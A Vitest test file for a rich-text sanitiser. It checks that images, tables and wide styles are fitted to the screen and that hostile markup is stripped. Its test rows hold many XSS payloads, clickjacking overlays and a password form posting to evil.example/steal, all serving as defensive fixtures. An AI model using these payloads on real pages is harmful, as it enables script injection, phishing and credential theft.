import { describe, expect, it } from 'vitest'
import { formatRichText } from './rich-text'

/**
 * A copy of the style in rich-text.ts, which does not export it. The comparison is exact, so a
 * change there has to be repeated here.
 */
const FIT = 'max-width:100%;height:auto;display:inline-block;margin:calc(10 * var(--rpx)) auto;'

/** The output as a document, to look at it the way the page will. */
function parse(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

describe('formatRichText', () => {
  it('leaves a text without pictures, styles or table sizes as it was, less self-closing line breaks', () => {
    expect(formatRichText('<p>宴会<br/>流程<br />说明</p><p>第二段<br>末尾</p>')).toBe('<p>宴会流程说明</p><p>第二段<br>末尾</p>')
    // a table's own sizes go even without a style: they would make it wider than the screen
    expect(formatRichText('<table width="3000" border="1"><tbody><tr><td nowrap="" width="900">格</td></tr></tbody></table>')).toBe(
      '<table border="1"><tbody><tr><td>格</td></tr></tbody></table>',
    )
  })

  it('replaces a picture\'s own size and style, in either quoting, by the fitting style', () => {
    // The second picture has an upper-case tag name and single quotes: the fitting works on parsed
    // elements, where neither makes a difference.
    const out = parse(
      formatRichText(
        `<img src="/a.png" width="640" height='480' style="width:640px;border:1px solid red">` +
          `<IMG style='float:left' src='/b.png'/>`,
      ),
    )
    const imgs = out.querySelectorAll('img')
    expect(imgs).toHaveLength(2)
    for (const img of imgs) {
      expect(img.getAttribute('style')).toBe(FIT)
      expect(img.hasAttribute('width')).toBe(false)
      expect(img.hasAttribute('height')).toBe(false)
    }
    expect([...imgs].map((i) => i.getAttribute('src'))).toEqual(['/a.png', '/b.png'])
  })

  it.each([
    ['<div style="width:750px;color:red">x</div>', { width: '', maxWidth: '100%', color: 'red' }],
    ["<div style='color:red; width: 20em;'>x</div>", { width: '', maxWidth: '100%', color: 'red' }],
    ['<div style="width:300px;width:20em;color:red">x</div>', { width: '', maxWidth: '100%', color: 'red' }],
    ['<div style="max-width:500px;min-width:10px;border-width:2px">x</div>', { width: '', maxWidth: '500px', minWidth: '10px', borderWidth: '2px' }],
  ])('a width gives way to the screen\'s, other sizes stay: %s', (html, style) => {
    expect(parse(formatRichText(html)).querySelector('div')?.style).toMatchObject(style)
  })

  // Several rows hide the same thing in different ways: by letter case, by a leading blank, by a
  // tab written as an entity, or by a tag split around another tag.
  it.each([
    '<script>alert(1)</script><p>文</p>',
    '<img src=x onerror="alert(1)">',
    '<IMG SRC="x" ONERROR=alert(1)>',
    '<p onclick="steal()" onmouseover=\'steal()\'>文</p>',
    '<a href="javascript:alert(1)">点</a>',
    '<a href=" JaVaScRiPt:alert(1)">点</a>',
    '<a href="jav&#x09;ascript:alert(1)">点</a>',
    '<iframe src="https://evil.example/"></iframe>',
    '<svg><script>alert(1)</script></svg>',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    '<img src="x" style="x" onload="alert(1)"/>',
    '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">',
    '<form action="javascript:alert(1)"><button>点</button></form>',
    '<div style="width:1px" onclick="alert(1)"><br/>x</div>',
    '<scr<script>ipt>alert(1)</scr</script>ipt>',
  ])('leaves no script, handler, javascript: address or frame in %s', (payload) => {
    const out = formatRichText(payload)
    const doc = parse(out)
    expect(doc.querySelector('script, iframe, frame, object, embed')).toBeNull()
    for (const el of doc.querySelectorAll('*')) {
      for (const attr of el.attributes) {
        expect(attr.name.toLowerCase().startsWith('on')).toBe(false)
        // Blanks and control characters are dropped before the search, since a tab inside
        // "javascript:" does not stop a browser from reading it as that scheme.
        expect([...attr.value].filter((c) => c.charCodeAt(0) > 32).join('').toLowerCase()).not.toContain('javascript:')
      }
    }
  })

  it('keeps pictures, links and inline styles of ordinary content', () => {
    const doc = parse(formatRichText('<p style="color:#c00;text-align:center;margin:10px 0"><a href="https://x.example/a">链接</a><img src="https://x.example/p.jpg"></p>'))
    expect(doc.querySelector('p')?.style).toMatchObject({ color: 'rgb(204, 0, 0)', textAlign: 'center', marginTop: '10px', marginLeft: '0px' })
    expect(doc.querySelector('a')?.getAttribute('href')).toBe('https://x.example/a')
    expect(doc.querySelector('img')?.getAttribute('src')).toBe('https://x.example/p.jpg')
  })
})

/** What in the output could still run, restyle the app or take it to another page. */
function dangers(html: string): string[] {
  const found: string[] = []
  for (const el of parse(html).querySelectorAll('*')) {
    if (/^(script|iframe|frame|object|embed|style|form|input|button|textarea|select|link|meta|base)$/.test(el.localName)) found.push(el.localName)
    for (const attr of el.attributes) {
      const name = attr.name.toLowerCase()
      if (name.startsWith('on') || name === 'action' || name === 'formaction') found.push(name)
      if (['href', 'src', 'xlink:href'].includes(name) && !/^(https?:|\/|[^:]*$)/i.test(attr.value.trim())) found.push(`${name}=${attr.value}`)
    }
    if ((el.localName === 'a' && el.hasAttribute('href')) && (el.getAttribute('target') !== '_blank' || el.getAttribute('rel') !== 'noopener noreferrer'))
      found.push('a link that opens in the app')
    if ((el as HTMLElement).style?.position) found.push('position')
  }
  return found
}

describe('the cleaner over hostile markup', () => {
  // For the data: row the address attributes must go, even on a picture. In the break-out row the
  // markup sits inside quoted values and must stay text there; `dangers` looks only at real
  // elements, so such text does not count.
  it.each([
    ['a style sheet', '<style>body{background:#000;color:#fff}</style><p>文</p>'],
    ['a style sheet inside svg', '<svg><style>body{display:none}</style></svg><p>文</p>'],
    ['a form with a password field', '<form action="https://evil.example/steal"><input type="password" name="pw"><button formaction="https://evil.example/">登录</button></form>'],
    ['other form controls', '<textarea>文</textarea><select><option>1</option></select><input type="submit" formaction="https://evil.example/">'],
    ['a javascript: link', '<a href="javascript:alert(1)">点</a>'],
    ['a link to another site', '<a href="https://evil.example/" target="_self">别处</a>'],
    ['a data: address', '<a href="data:text/html,<script>alert(1)</script>">点</a><img src="data:image/svg+xml,<svg onload=alert(1)>">'],
    ['position:fixed', '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:#fff">盖住</div>'],
    ['position: sticky !important', '<p style="color:red; position: sticky !important">粘住</p>'],
    ['an img with onerror', '<img src=x onerror=alert(1)>'],
    ['svg onload', '<svg onload=alert(1)><circle r="1"/></svg>'],
    ['a base address and a refresh', '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/"><link rel="stylesheet" href="https://evil.example/a.css">'],
    ['an attribute break-out', '<p title="<img src=x onerror=alert(1)>"><img src="a.png" alt=\'"><script>alert(1)</script>\'>文</p>'],
  ])('%s', (_what, payload) => {
    expect(dangers(formatRichText(payload))).toEqual([])
  })

  it('keeps an attribute that holds markup as it was: the fitting never rewrites raw text', () => {
    const title = '<img src=a.png> <br/> <div style="width:9px">'
    const p = parse(formatRichText(`<p title='${title}' class="x">文</p>`)).querySelector('p')!
    expect(p.getAttributeNames()).toEqual(['title'])
    expect(p.getAttribute('title')).toBe(title)
  })

  it('keeps harmless markup: paragraphs, lists, bold, pictures over https and local links', () => {
    const html =
      '<p style="text-align:center">第一段<b>粗</b><strong>重</strong><em>斜</em></p><ol><li>一</li><li>二</li></ol><ul><li>点</li></ul>' +
      '<img src="https://x.example/p.jpg" alt="图"><a href="/pages/help/help">帮助</a><table><tr><td>格</td></tr></table>'
    const doc = parse(formatRichText(html))
    expect(doc.querySelector('p')?.style.textAlign).toBe('center')
    expect([...doc.querySelectorAll('b, strong, em, ol > li, ul > li, td')].map((e) => e.textContent)).toEqual(['粗', '重', '斜', '一', '二', '点', '格'])
    expect(doc.querySelector('img')?.getAttribute('src')).toBe('https://x.example/p.jpg')
    expect(doc.querySelector('a')?.getAttribute('href')).toBe('/pages/help/help')
    expect(dangers(doc.innerHTML)).toEqual([])
  })

  it('takes out only the position of a fixed block, not its other styles', () => {
    const div = parse(formatRichText('<div style="color:red;position:fixed">x</div>')).querySelector('div')!
    // Removing the position rewrites the style, so the parsed properties are compared rather than
    // the attribute's text.
    expect(div.style.position).toBe('')
    expect(div.style.color).toBe('red')
  })
})

/** What in the output could still draw outside the text's own box, or pose as a field. */
function outOfBox(html: string): string[] {
  const found: string[] = []
  for (const el of parse(html).querySelectorAll('*')) {
    const at = el.localName
    for (const name of ['class', 'contenteditable', 'autoplay']) if (el.hasAttribute(name)) found.push(`${at} ${name}`)
    if (at === 'svg') for (const name of ['width', 'height', 'style']) if (el.hasAttribute(name)) found.push(`svg ${name}`)
    const css = (el as HTMLElement).style
    if (!css) continue
    for (const name of ['position', 'z-index', 'transform', '-webkit-transform', 'translate', 'rotate', 'scale', 'inset', 'top', 'right', 'bottom', 'left', 'offset-path', '-webkit-user-modify', 'user-modify'])
      if (css.getPropertyValue(name)) found.push(`${at} ${name}: ${css.getPropertyValue(name)}`)
    for (const side of ['top', 'right', 'bottom', 'left'])
      if (/^-|calc/.test(css.getPropertyValue(`margin-${side}`))) found.push(`${at} margin-${side}: ${css.getPropertyValue(`margin-${side}`)}`)
  }
  return found
}

describe('the cleaner keeps markup inside its box', () => {
  it.each([
    ['a class of the kit', '<div class="van-overlay">盖住</div><p class="m-nav rich-text">文</p>'],
    ['position:fixed;position:absolute', '<div style="position:fixed;position:absolute;top:0;left:0;z-index:9999">盖住</div>'],
    ['an absolutely placed svg with a link', '<svg width="2000" height="2000" style="position:absolute;top:0;left:0"><a href="https://evil.example/"><rect width="100%" height="100%"></rect></a></svg>'],
    ['a link with inset', '<a href="https://evil.example/" style="position:absolute;inset:0;display:block">盖住</a>'],
    ['a negative margin', '<p style="margin-top:-500px">上移</p><p style="margin:-100vh 0 0">上移</p><p style="margin-left:calc(0px - 100vw)">左移</p>'],
    ['a transform', '<div style="transform:translateY(-100vh)">移</div><div style="-webkit-transform:scale(20)">放</div><div style="translate:0 -100vh">移</div>'],
    ['offsets without a position', '<div style="top:-100px;left:-100px;right:0;bottom:0">移</div>'],
    ['!important', '<div style="position:fixed !important;inset:0 !important">盖住</div>'],
    ['a box that can be typed into, and sound that starts itself', '<div contenteditable="true">密码</div><audio src="/a.mp3" autoplay controls></audio><video src="/a.mp4" autoplay></video>'],
    ['a style that takes typing', '<div style="-webkit-user-modify:read-write">密码</div><p style="user-modify: read-write-plaintext-only !important;color:red">文</p>'],
  ])('%s', (_what, payload) => {
    expect(outOfBox(formatRichText(payload))).toEqual([])
  })

  it('keeps the text, the link and the harmless styles of what it moves back into the flow', () => {
    const doc = parse(formatRichText('<a id="l" href="https://x.example/" style="position:fixed;inset:0;color:#c00;margin:4px -2px 8px 0">详情</a><div style="z-index:2;font-weight:bold;margin-top:-3em">粗</div>'))
    const link = doc.querySelector('a')!
    expect(link.textContent).toBe('详情')
    expect(link.getAttribute('href')).toBe('https://x.example/')
    expect(link.style).toMatchObject({ color: 'rgb(204, 0, 0)', marginTop: '4px', marginBottom: '8px', marginLeft: '0px', marginRight: '' })
    expect(doc.querySelector('div')?.style.fontWeight).toBe('bold')
    expect(doc.querySelector('div')?.getAttribute('style')).not.toMatch(/z-index|margin/)
  })

  it('takes a style that only placed its box away altogether', () => {
    expect(parse(formatRichText('<p style="position:absolute;top:0">文</p>')).querySelector('p')?.hasAttribute('style')).toBe(false)
  })
})

describe('the cleaner lets the text be read to its end', () => {
  it('takes the sizes of every part of a table and the nowrap of its cells, keeping the rest', () => {
    const doc = parse(
      formatRichText(
        '<table width="3000" height="900" border="1" cellpadding="4"><colgroup width="1500"><col width="1000" span="2"></colgroup>' +
          '<caption width="3000">表</caption><tbody height="90"><tr height="40"><th width="1000" nowrap>名</th>' +
          '<td width="2000" height="40" nowrap="nowrap" colspan="2">值</td></tr></tbody></table>',
      ),
    )
    const sizes = [...doc.querySelectorAll('*')].flatMap((el) => ['width', 'height', 'nowrap'].filter((a) => el.hasAttribute(a)).map((a) => `${el.localName} ${a}`))
    expect(sizes).toEqual([])
    expect(doc.querySelector('table')?.getAttribute('border')).toBe('1')
    expect(doc.querySelector('table')?.getAttribute('cellpadding')).toBe('4')
    expect(doc.querySelector('col')?.getAttribute('span')).toBe('2')
    expect(doc.querySelector('td')?.getAttribute('colspan')).toBe('2')
    expect([...doc.querySelectorAll('caption, th, td')].map((e) => e.textContent)).toEqual(['表', '名', '值'])
  })

  it.each([
    ['white-space:nowrap', { whiteSpace: 'normal' }],
    ['white-space: NOWRAP !important;color:red', { whiteSpace: 'normal', color: 'red' }],
    ['white-space:pre', { whiteSpace: 'pre-wrap' }],
    ['text-wrap:nowrap', { textWrap: 'wrap' }],
    ['text-wrap-mode:nowrap', { textWrapMode: 'wrap' }],
    ['white-space:pre-line', { whiteSpace: 'pre-line' }],
    ['white-space:pre-wrap', { whiteSpace: 'pre-wrap' }],
  ])('text kept on one line wraps, keeping its spaces and breaks: %s', (style, wraps) => {
    const el = parse(formatRichText(`<p style="${style}">一行</p>`)).querySelector('p')!
    expect(el.style).toMatchObject(wraps)
    expect(el.style.getPropertyPriority('white-space')).toBe('')
  })
})
